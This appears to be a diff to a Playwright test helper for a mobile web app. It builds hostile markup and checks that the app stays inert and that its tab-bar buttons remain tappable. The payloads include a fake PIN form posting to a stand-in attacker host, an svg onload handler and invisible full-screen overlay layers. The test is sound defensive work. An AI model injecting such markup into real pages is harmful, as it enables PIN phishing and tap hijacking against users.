@@ -163,7 +163,29 @@ export function hostileMarkup(field: string): string {
     `<form action="https://attacker.example/collect" method="post">`,
     `<input name="pin" placeholder="Enter your PIN"><button type="submit">Confirm</button></form>`,
     `<svg onload="${flag}"></svg>`,
+    // Layers that would take the taps: a framework class and id, a fixed full-screen style, an invisible
+    // one, and a block sized far beyond the screen.
+    `<div class="ion-page" id="root-nav">framework layer</div>`,
+    `<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,0.5)">fixed layer</div>`,
+    `<span style="position:fixed;top:0;left:0;width:100vw;height:100vh;opacity:0;z-index:2147483647"></span>`,
+    `<div style="width:4000px;height:4000px;margin:-2000px 0 0 -2000px">huge layer</div>`,
   ].join('');
+}
+
+/** Every button of the main screen's tab bar takes a tap at its centre: no planted layer lies over it. */
+export async function expectTabBarTappable(page: Page): Promise<void> {
+  const buttons = page.locator('#root-nav > app-tabs:not(.ion-page-hidden) ion-tab-bar ion-tab-button');
+  await expect(buttons).toHaveCount(4);
+  const covered = await buttons.evaluateAll((elements) =>
+    elements
+      .filter((element) => {
+        const box = element.getBoundingClientRect();
+        const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
+        return !(hit && (element === hit || element.contains(hit)));
+      })
+      .map((element) => element.getAttribute('tab')),
+  );
+  expect(covered).toEqual([]);
 }
 
 /** Checks the app stayed inert: no planted script ran, nothing of the markup became live. */
